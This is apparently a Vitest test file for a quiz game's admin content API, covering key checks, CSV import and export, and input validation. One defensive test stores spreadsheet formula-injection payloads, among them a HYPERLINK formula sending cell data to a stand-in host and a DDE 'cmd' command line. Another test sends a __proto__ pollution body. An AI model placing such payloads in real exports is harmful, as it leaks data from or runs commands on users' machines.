/** The content API: the operator's key on every request, the preview, the import, the forms. */
import type { FastifyInstance } from 'fastify';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Store } from '../../src/store/db.js';
import { API_KEY, backends, makeApp, OPERATOR_KEY } from '../helpers.js';
import { csv, QUESTION_HEADER, questionLines } from '../catalogue/fixtures.js';

// The tests share one store and build on each other in order: the import needs an empty catalogue,
// the export reads what the import stored, and the form's questions come after the free id is
// checked.
describe.each(backends())('the content API on $name', (backend) => {
  let store: Store;
  let app: FastifyInstance;
  beforeAll(async () => {
    store = await backend.open();
    app = await makeApp(store);
  });
  afterAll(async () => {
    await app.close();
    await store.close();
  });
  // A key left out becomes the operator's, so null is the way to send no api-key header at all.
  // The body goes out as a string, for which inject adds no content type.
  const call = (
    method: 'GET' | 'POST',
    url: string,
    payload?: unknown,
    key: string | null = OPERATOR_KEY,
  ) =>
    app.inject({
      method,
      url: `/admin/api${url}`,
      headers: key === null ? {} : { 'api-key': key },
      payload: payload === undefined ? undefined : JSON.stringify(payload),
    });
  const upload = {
    files: [
      {
        name: 'perguntas.csv',
        data: csv([QUESTION_HEADER, ...questionLines([301, 302])]).toString('base64'),
      },
    ],
  };

  it.each([
    ['no key', null],
    ["the game's key", API_KEY],
    ['a wrong key', 'Wrong0123456789Wrong0123456789'],
  ])('refuses a request with %s', async (_name, key) => {
    for (const [method, url] of [
      ['GET', '/summary'],
      ['POST', '/import'],
      ['GET', '/export'],
    ] as const) {
      // The body sent to /import is a valid upload, so the 401 comes from the key alone. Had it
      // been imported, the next test would not find the catalogue empty.
      const r = await call(method, url, method === 'POST' ? upload : undefined, key);
      expect(r.statusCode).toBe(401);
    }
  });

  it('previews an upload without writing, then imports it on confirmation', async () => {
    const preview = (await call('POST', '/check', upload)).json();
    expect(preview).toMatchObject({ applied: false, counts: { new: 2, refused: 0 } });
    // The preview counted two new rows, yet the summary still lists no area, which is the proof
    // that /check stored nothing.
    expect((await call('GET', '/summary')).json().areas).toEqual([]);
    const done = (await call('POST', '/import', upload)).json();
    expect(done).toMatchObject({ applied: true, counts: { new: 2 } });
    // The upload held questions but no area row, and built-in area 3 is listed because it now has
    // questions. The next free question id follows the highest one stored, 302 + 1 = 303.
    expect((await call('GET', '/summary')).json()).toMatchObject({
      areas: [{ id_area: 3, nm_area: 'Amigo', builtIn: true, perguntas: { pt: 2, es: 0 } }],
      freeAreaId: 23,
      freeQuestionId: 303,
    });
  });

  it("saves a form's specialty and question pair, refusing a built-in id", async () => {
    const area = {
      id_area: 41,
      nm_area: 'Astronomia',
      nm_area_es: 'Astronomía',
      fk_area_superior: 20,
      fl_disponivel_pt: true,
      fl_disponivel_es: true,
    };
    // Both languages of a question carry the same id_pergunta, so a row is told apart by id and
    // language together. Its fk_area, 41, is an area saved in the same request.
    const pair = (lang: string, text: string) => ({
      kind: 'pergunta',
      values: {
        id_pergunta: 500,
        cd_idioma: lang,
        pergunta: text,
        alternativa1: 'Sol',
        alternativa2: 'Lua',
        nr_alternativa_certa: 1,
        nr_nivel_dificuldade: 1,
        fk_area: 41,
      },
    });
    const saved = (
      await call('POST', '/rows', {
        apply: true,
        rows: [
          { kind: 'area', values: area },
          pair('pt', 'Qual é a estrela?'),
          pair('es', '¿Cuál es la estrella?'),
        ],
      })
    ).json();
    // One area and two language rows make three new rows.
    expect(saved).toMatchObject({ applied: true, counts: { new: 3 } });
    const builtIn = (
      await call('POST', '/rows', {
        apply: true,
        rows: [{ kind: 'area', values: { ...area, id_area: 13 } }],
      })
    ).json();
    // A refused save still answers with a report: applied is false, and the reason sits in the
    // issues of the row that caused it.
    expect(builtIn.applied).toBe(false);
    expect(builtIn.rows[0].issues[0].message).toContain("13 is one of the game's own areas");
  });

  it('exports the stored rows as JSON in the import format', async () => {
    const r = await call('GET', '/export?format=json');
    expect(r.headers['content-disposition']).toContain('catalogo.json');
    const exported = JSON.parse(r.body);
    // toEqual compares the whole object, so a field the server added for itself would fail here.
    // The empty picture is exported as null rather than left out.
    expect(exported.perguntas[0]).toEqual({
      id_pergunta: 301,
      cd_idioma: 'pt',
      pergunta: 'Pergunta número 301?',
      imagem: null,
      alternativa1: 'Sim',
      alternativa2: 'Não',
      alternativa3: 'Talvez',
      alternativa4: 'Nunca',
      nr_alternativa_certa: 1,
      nr_nivel_dificuldade: 1,
      fk_area: 3,
    });
  });

  it('exports texts a spreadsheet would run as formulas disarmed, and imports them back unchanged', async () => {
    // The last text already starts with an apostrophe before its sign, so the import has to tell
    // the writer's own apostrophe from whatever the export put in front.
    const texts = [
      '=HYPERLINK("http://x.example/?q="&A1,"Ver")',
      '=cmd|"/c calc"!A1',
      '+1+1',
      '-2+3',
      '@SUM(A1)',
      "'=já com apóstrofo",
    ];
    // The six texts get ids 401 to 406. Every row also has '=1+1' as an answer, so the answer
    // columns are tested as well as the question.
    const rows = texts.map((pergunta, i) => ({
      kind: 'pergunta',
      values: {
        id_pergunta: 401 + i,
        cd_idioma: 'pt',
        pergunta,
        alternativa1: 'Sim',
        alternativa2: '=1+1',
        nr_alternativa_certa: 1,
        nr_nivel_dificuldade: 1,
        fk_area: 3,
      },
    }));
    expect((await call('POST', '/rows', { apply: true, rows })).json()).toMatchObject({
      applied: true,
    });
    const exported = (await call('GET', '/export?format=csv&kind=pergunta')).body;
    // The stored catalogue holds other questions too, so the rows are picked by id. None of the
    // texts has a line break, so one row is one line.
    const cells = exported.split(/\r?\n/).filter((l) => /^40[1-6],/.test(l));
    expect(cells).toHaveLength(texts.length);
    // No cell begins with a sign a spreadsheet takes for a formula.
    for (const line of cells) {
      // Splitting at each comma also cuts inside quoted cells. The pieces after such a cut are
      // held to the same rule, and one leading quote is dropped first because a spreadsheet does
      // not see it as part of the cell.
      for (const cell of line.split(','))
        expect(cell.replace(/^"/, '')).not.toMatch(/^[=+\-@\t\r]/);
    }
    const back = await call('POST', '/check', {
      files: [{ name: 'perguntas.csv', data: Buffer.from(exported).toString('base64') }],
    });
    // Nothing new, changed or refused means that each exported text came back equal to the stored
    // one, so disarming is undone on import.
    expect(back.json().counts).toMatchObject({ changed: 0, refused: 0, new: 0 });
  });

  it.each([
    [
      'a file list that is not one',
      '/check',
      { files: 'x' },
      400,
      'notListOfObjects',
      { member: 'files' },
    ],
    ['a row of no kind', '/rows', { rows: [{ kind: 'jogador', values: {} }] }, 400, 'rowShape', {}],
    ['a body that is no object', '/check', [1], 400, 'bodyNotObject', {}],
    ['a withdrawal of no area', '/publication', { id_area: 'x' }, 400, 'areaIdNumber', {}],
    [
      'a withdrawal of the scarf',
      '/publication',
      { id_area: 1, published: false },
      400,
      'notLeaderArea',
      { id: 1 },
    ],
    ['a delete of nothing stored', '/delete', { id_area: 77 }, 404, 'noSuchArea', { id: 77 }],
    [
      'a delete of a built-in question',
      '/delete',
      { id_pergunta: 5 },
      403,
      'gameQuestion',
      { id: 5 },
    ],
  ])(
    'refuses %s with its status and a refusal code',
    async (_name, url, body, status, code, params) => {
      // Question 5 is not in this store and still answers 403 rather than 404, so the check for
      // the game's own ids does not depend on the row being stored.
      const r = await call('POST', url, body);
      expect(r.statusCode).toBe(status);
      // The code and its params are fixed values a page can translate; the error text is only
      // required to be a string.
      expect(r.json()).toMatchObject({ refusal: { code, params }, error: expect.any(String) });
    },
  );

  it('answers each refused row with its place, its code and the values it names', async () => {
    // The second argument puts the question in area 63, which is neither stored nor in the file.
    const file = csv([QUESTION_HEADER, ...questionLines([301], 63)]);
    const report = (
      await call('POST', '/check', { files: [{ name: 'p.csv', data: file.toString('base64') }] })
    ).json();
    expect(report.rows[0].issues).toEqual([
      {
        file: 'p.csv',
        line: 2,
        column: 'K (fk_area)',
        code: 'unknownArea',
        params: { value: 63 },
        message: expect.stringContaining('63 is not a stored area nor one of this import'),
      },
    ]);
  });

  // Unlike call, this takes the body as raw text, so it can send what JSON.stringify would not
  // produce: broken JSON, an empty body or a literal __proto__ member.
  const send = (url: string, payload: string, headers: Record<string, string> = {}) =>
    app.inject({
      method: 'POST',
      url: `/admin/api${url}`,
      headers: { 'api-key': OPERATOR_KEY, ...headers },
      payload,
    });
  const file = '{"name": "perguntas.csv", "data": ""}';
  const JSON_TYPE = { 'content-type': 'application/json' };
  // The const assertion keeps code and params as a pair, so the cases can be unpacked by position.
  const listOf = (member: string) => ['notListOfObjects', { member }] as const;
  const flag = (member: string) => ['flagBoolean', { member }] as const;

  // What the hand-written checks let through or misread, beside what they refused.
  it.each([
    ['/check', 'x', {}, ['bodyNotJson', {}]],
    ['/check', '', JSON_TYPE, ['bodyNotJson', {}]],
    ['/check', `{"__proto__": {"x": 1}, "files": [${file}]}`, {}, ['bodyNotJson', {}]],
    ['/check', '{"files": [1]}', {}, listOf('files')],
    ['/check', '{"files": []}', {}, ['noFiles', {}]],
    ['/check', '{"files": [{"name": "a.csv"}]}', {}, ['fileShape', {}]],
    ['/import', '{"files": [{"name": "a.csv", "data": 5}]}', {}, ['fileShape', {}]],
    ['/import', `{"files": [${file}], "replace": "yes"}`, {}, flag('replace')],
    ['/rows', '{"rows": [{"kind": "area"}]}', {}, ['rowShape', {}]],
    ['/rows', '{"rows": [], "apply": 1}', {}, flag('apply')],
    ['/publication', '{"id_area": 40.5}', {}, ['areaIdNumber', {}]],
    ['/publication', '{"id_area": 40, "published": "no"}', {}, flag('published')],
    ['/delete', '{}', {}, ['deleteTarget', {}]],
    ['/delete', '{"id_area": null, "id_pergunta": 301}', {}, ['deleteTarget', {}]],
    ['/delete', '{"id_area": 40, "id_pergunta": 301}', {}, ['deleteTarget', {}]],
    ['/delete', '"40"', {}, ['bodyNotObject', {}]],
    ['/password-reset', '{"email": " "}', {}, ['emailNeeded', {}]],
    ['/squats/unbind', '{"_id": 5}', {}, ['documentId', {}]],
  ])(
    'POST %s with %s answers 400 and its refusal',
    async (url, payload, headers, [code, params]) => {
      // A delete must name exactly one target: neither, both, or a null beside a real id all
      // answer deleteTarget. An area id must be a whole number, so 40.5 is refused like a text.
      const r = await send(url, payload, headers);
      expect(r.statusCode).toBe(400);
      expect(r.json()).toMatchObject({
        error_code: 'InvalidParameter',
        error: expect.any(String),
        refusal: { code, params },
      });
    },
  );

  it.each([
    ['format=xml', 'exportFormat'],
    ['format=csv', 'exportKind'],
    ['format=csv&kind=jogador', 'exportKind'],
    ['format=csv&kind=area&kind=pergunta', 'exportKind'],
    ['format=csv&kind=area&separator=%7C', 'exportSeparator'],
  ])('GET /export?%s answers 400 and its refusal', async (query, code) => {
    // A CSV holds one kind of row, so kind must be given, and given once; naming it twice is
    // refused too. The separator %7C arrives decoded as a vertical bar.
    const r = await call('GET', `/export?${query}`);
    expect(r.statusCode).toBe(400);
    expect(r.json()).toMatchObject({ error_code: 'InvalidParameter', refusal: { code } });
  });

  // The page and the tool send application/json; a form or a text is a mistake worth naming.
  it.each([
    ['text/plain', 415],
    ['application/x-www-form-urlencoded', 415],
    ['multipart/form-data; boundary=x', 415],
    ['application/json; charset=utf-8', 200],
    ['Application/JSON', 200],
    ['application/merge-patch+json', 200],
  ])('takes a JSON body sent as %s with %i', async (type, status) => {
    // The body is the same valid upload each time, so the status depends on the content type
    // alone. /check writes nothing, so the cases do not affect each other.
    const r = await send('/check', JSON.stringify(upload), { 'content-type': type });
    expect(r.statusCode).toBe(status);
    if (status === 415) {
      expect(r.json()).toMatchObject({
        error_code: 'UnsupportedMediaType',
        error: expect.stringContaining('application/json'),
      });
    }
  });

  it('lists the latest writes newest first, with what was written', async () => {
    const first = {
      ...upload,
      files: [
        {
          name: 'a.csv',
          data: csv([QUESTION_HEADER, ...questionLines([7701])]).toString('base64'),
        },
      ],
    };
    const later = {
      ...upload,
      files: [
        {
          name: 'b.csv',
          data: csv([QUESTION_HEADER, ...questionLines([7702])]).toString('base64'),
        },
      ],
    };
    expect((await call('POST', '/import', first)).json()).toMatchObject({ applied: true });
    // The two writes carry different moments, to the millisecond.
    const firstAt = Date.now();
    // The first import has finished by firstAt, so once the clock has passed it the second import
    // gets a later time. Two writes in the same millisecond would have no certain order.
    await expect.poll(() => Date.now()).toBeGreaterThan(firstAt);
    expect((await call('POST', '/import', later)).json()).toMatchObject({ applied: true });
    const { changes } = (await call('GET', '/recent')).json<{
      changes: { kind: string; id: number; cd_idioma: string; at: string }[];
    }>();
    // Earlier tests left writes of their own in this store, so just the two newest entries are
    // compared.
    expect(changes.slice(0, 2).map((c) => [c.kind, c.id, c.cd_idioma])).toEqual([
      ['pergunta', 7702, 'pt'],
      ['pergunta', 7701, 'pt'],
    ]);
    expect(Date.parse(changes[0]!.at)).toBeGreaterThan(Date.parse(changes[1]!.at));
  });
});
